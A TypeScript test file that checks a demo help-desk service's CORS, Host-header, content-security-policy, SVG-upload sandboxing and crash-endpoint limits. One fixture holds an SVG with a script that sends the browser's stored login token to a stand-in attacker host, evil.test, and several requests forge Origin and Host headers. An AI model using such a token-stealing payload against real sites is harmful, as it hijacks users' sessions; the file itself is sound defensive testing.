/**
 * What the demo service tells a browser: who may read its answers, under which policy its pages
 * run, and that uploaded files and report pages cannot be turned against the signed-in agent.
 * Requests go over node:http, so Host and Origin are sent as a hostile page or proxy would.
 */
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { request } from 'node:http';
import { tmpdir } from 'node:os';
import * as path from 'node:path';

import { CRASH_REPORT_BYTES, CRASH_REPORTS_KEPT, startDemoServer, type DemoServer } from './app';
import { DEMO_AGENT, SHOWCASE } from './seed';

interface Answer {
  status: number;
  headers: Record<string, string | string[] | undefined>;
  text: string;
}

function send(
  base: string,
  target: string,
  {
    method = 'GET',
    headers = {},
    body,
  }: { method?: string; headers?: Record<string, string>; body?: string | Buffer } = {},
): Promise<Answer> {
  const url = new URL(target, base);
  return new Promise((resolve, reject) => {
    const req = request(url.href, { method, headers }, (res) => {
      const chunks: Buffer[] = [];
      res.on('data', (c: Buffer) => chunks.push(c));
      res.on('end', () =>
        resolve({
          status: res.statusCode ?? 0,
          headers: res.headers,
          text: Buffer.concat(chunks).toString('utf8'),
        }),
      );
    });
    req.on('error', reject);
    req.end(body);
  });
}

let root: string;
let server: DemoServer;
let token: string;
let svgUrl: string;

async function signIn(email = DEMO_AGENT.email, password = DEMO_AGENT.password): Promise<string> {
  const res = await send(server.url, '/api/employee/auth?tz_offset=0', {
    method: 'POST',
    headers: { 'content-type': 'application/x-www-form-urlencoded' },
    body: new URLSearchParams({ username: email, password }).toString(),
  });
  return JSON.parse(res.text).payload.token;
}

const EVIL_SVG =
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?"+localStorage.token)</script></svg>';

beforeAll(async () => {
  root = mkdtempSync(path.join(tmpdir(), 'orvanta-policy-'));
  writeFileSync(path.join(root, 'index.html'), '<!doctype html><title>Orvanta</title>');
  server = await startDemoServer({ port: 0, webRoot: root });
  token = await signIn();
  // An agent replies with an SVG picture, as anyone writing to the desk could make them do.
  const form = new FormData();
  form.append('message', 'picture attached');
  form.append('files', new Blob([EVIL_SVG], { type: 'image/svg+xml' }), 'plan.svg');
  await fetch(`${server.apiUrl}interactions/${SHOWCASE.overdue}/reply?token=${token}`, {
    method: 'POST',
    body: form,
  });
  const events = await (
    await fetch(`${server.apiUrl}interactions/${SHOWCASE.overdue}/events?token=${token}`)
  ).json();
  svgUrl = events.payload.at(-1).attachments[0].url;
});
afterAll(async () => {
  await server.close();
  rmSync(root, { recursive: true, force: true });
});

const own = () => server.url;
const EVIL = 'https://evil.test';

describe('the headers and refusals of the demo service', () => {
  type Case = [
    string,
    () => { target: string; method?: string; headers?: Record<string, string>; body?: string },
    () => { status: number; headers?: Record<string, string | RegExp | undefined>; text?: RegExp },
  ];
  const cases: Case[] = [
    [
      'an uploaded SVG is a download in a sandbox, never a page of the app',
      () => ({ target: svgUrl }),
      () => ({
        status: 200,
        headers: {
          'content-disposition': /^attachment;/,
          'content-security-policy': 'sandbox',
          'x-content-type-options': 'nosniff',
          'access-control-allow-origin': undefined,
        },
      }),
    ],
    [
      'the API read from the page it serves gets its own origin back',
      () => ({ target: `/api/presets?token=${token}`, headers: { origin: own() } }),
      () => ({ status: 200, headers: { 'access-control-allow-origin': own(), vary: /Origin/ } }),
    ],
    [
      'the API read from another site is refused, and says so to nobody',
      () => ({ target: `/api/presets?token=${token}`, headers: { origin: EVIL } }),
      () => ({
        status: 403,
        headers: { 'access-control-allow-origin': undefined },
        text: /answers pages of/,
      }),
    ],
    [
      'a preflight from another site is refused',
      () => ({
        target: '/api/presets',
        method: 'OPTIONS',
        headers: { origin: EVIL, 'access-control-request-method': 'POST' },
      }),
      () => ({ status: 403, headers: { 'access-control-allow-origin': undefined } }),
    ],
    [
      'a form posted from another site does not sign in',
      () => ({
        target: '/api/employee/auth?tz_offset=0',
        method: 'POST',
        headers: { origin: 'null', 'content-type': 'application/x-www-form-urlencoded' },
        body: `username=${encodeURIComponent(DEMO_AGENT.email)}&password=${DEMO_AGENT.password}`,
      }),
      () => ({ status: 403, headers: { 'access-control-allow-origin': undefined } }),
    ],
    [
      'report addresses come from the configured address, whatever Host says',
      () => ({ target: `/api/reports?token=${token}`, headers: { host: 'evil.test' } }),
      () => ({ status: 200, text: new RegExp(`^(?!.*evil\\.test).*"url":"${own()}/reports/`) }),
    ],
    [
      'file addresses come from the configured address, whatever Host says',
      () => ({
        target: `/api/interactions/${SHOWCASE.attachments}/events?token=${token}`,
        headers: { host: 'evil.test:80' },
      }),
      () => ({ status: 200, text: new RegExp(`^(?!.*evil\\.test).*"url":"${own()}/files/`) }),
    ],
    [
      'a report page without a token is refused',
      () => ({ target: '/reports/owners' }),
      () => ({ status: 401, text: /signed-in agents only/ }),
    ],
    [
      'a report page with an unknown token is refused',
      () => ({ target: '/reports/my-open?token=not-a-token' }),
      () => ({ status: 401 }),
    ],
    [
      'a report page with the token is shown, framed by the app only and without script',
      () => ({ target: `/reports/my-open?token=${token}` }),
      () => ({
        status: 200,
        headers: {
          'content-security-policy': new RegExp(
            `default-src 'none'.*frame-ancestors 'self' ${own()}`,
          ),
          'referrer-policy': 'no-referrer',
        },
        text: /Alex Morgan/,
      }),
    ],
    [
      'a crash envelope larger than the cap is refused',
      () => ({
        target: '/api/1/envelope/?sentry_key=public',
        method: 'POST',
        body: 'x'.repeat(CRASH_REPORT_BYTES + 1),
      }),
      () => ({ status: 413 }),
    ],
    [
      'the app’s pages run under a policy that allows no foreign script, plugin, base or framing',
      () => ({ target: '/tickets?preset=1' }),
      () => ({
        status: 200,
        headers: {
          'content-security-policy':
            /(?=.*script-src 'self';)(?=.*object-src 'none')(?=.*base-uri 'none')(?=.*frame-ancestors 'none')/,
          'x-content-type-options': 'nosniff',
        },
      }),
    ],
    [
      'the push stream is not readable from another site',
      () => ({ target: '/dev/push/stream?topic=x', headers: { origin: EVIL } }),
      () => ({ status: 200, headers: { 'access-control-allow-origin': undefined } }),
    ],
  ];

  it.each(cases)('%s', async (_name, make, expectation) => {
    const { target, ...init } = make();
    const expected = expectation();
    const answer = await sendOnce(target, init);
    expect(answer.status).toBe(expected.status);
    for (const [name, value] of Object.entries(expected.headers ?? {})) {
      const got = answer.headers[name];
      if (value === undefined) expect(got).toBeUndefined();
      else if (value instanceof RegExp) expect(String(got)).toMatch(value);
      else expect(got).toBe(value);
    }
    if (expected.text) expect(answer.text).toMatch(expected.text);
  });
});

// The push stream never ends by itself: the answer's head is all that case needs.
function sendOnce(target: string, init: Parameters<typeof send>[2]): Promise<Answer> {
  if (!target.startsWith('/dev/push/stream')) return send(server.url, target, init);
  return new Promise((resolve, reject) => {
    const req = request(new URL(target, server.url).href, { headers: init?.headers }, (res) => {
      resolve({ status: res.statusCode ?? 0, headers: res.headers, text: '' });
      req.destroy();
    });
    req.on('error', reject);
    req.end();
  });
}

describe('limits of the crash endpoints', () => {
  afterEach(() => server.reset());

  it('keeps a bounded number of reports and refuses the next until they are cleared', async () => {
    for (let i = 0; i < CRASH_REPORTS_KEPT; i++) {
      const res = await send(server.url, '/dev/crash', { method: 'POST', body: `{"n":${i}}` });
      expect(res.status).toBe(200);
    }
    const over = await send(server.url, '/api/1/envelope/', { method: 'POST', body: '{"n":-1}' });
    expect(over.status).toBe(429);
    await send(server.url, '/dev/crash', { method: 'DELETE' });
    expect((await send(server.url, '/dev/crash', { method: 'POST', body: '{}' })).status).toBe(200);
  });
});

describe('a service reached at another address', () => {
  let proxied: DemoServer;
  beforeAll(async () => {
    proxied = await startDemoServer({ port: 0, webRoot: null, publicUrl: 'https://desk.example' });
  });
  afterAll(() => proxied.close());

  it('writes its absolute addresses and answers cross-origin reads for that address only', async () => {
    const auth = await send(proxied.url, '/api/employee/auth?tz_offset=0', {
      method: 'POST',
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
      body: new URLSearchParams({
        username: DEMO_AGENT.email,
        password: DEMO_AGENT.password,
      }).toString(),
    });
    const t = JSON.parse(auth.text).payload.token as string;
    const reports = await send(proxied.url, `/api/reports?token=${t}`, {
      headers: { origin: 'https://desk.example' },
    });
    expect(reports.headers['access-control-allow-origin']).toBe('https://desk.example');
    for (const report of JSON.parse(reports.text).payload as { url: string }[])
      expect(report.url.startsWith('https://desk.example/reports/')).toBe(true);
    // Its loopback address is not what it serves now.
    const local = await send(proxied.url, `/api/reports?token=${t}`, {
      headers: { origin: proxied.url },
    });
    expect(local.status).toBe(403);
  });
});
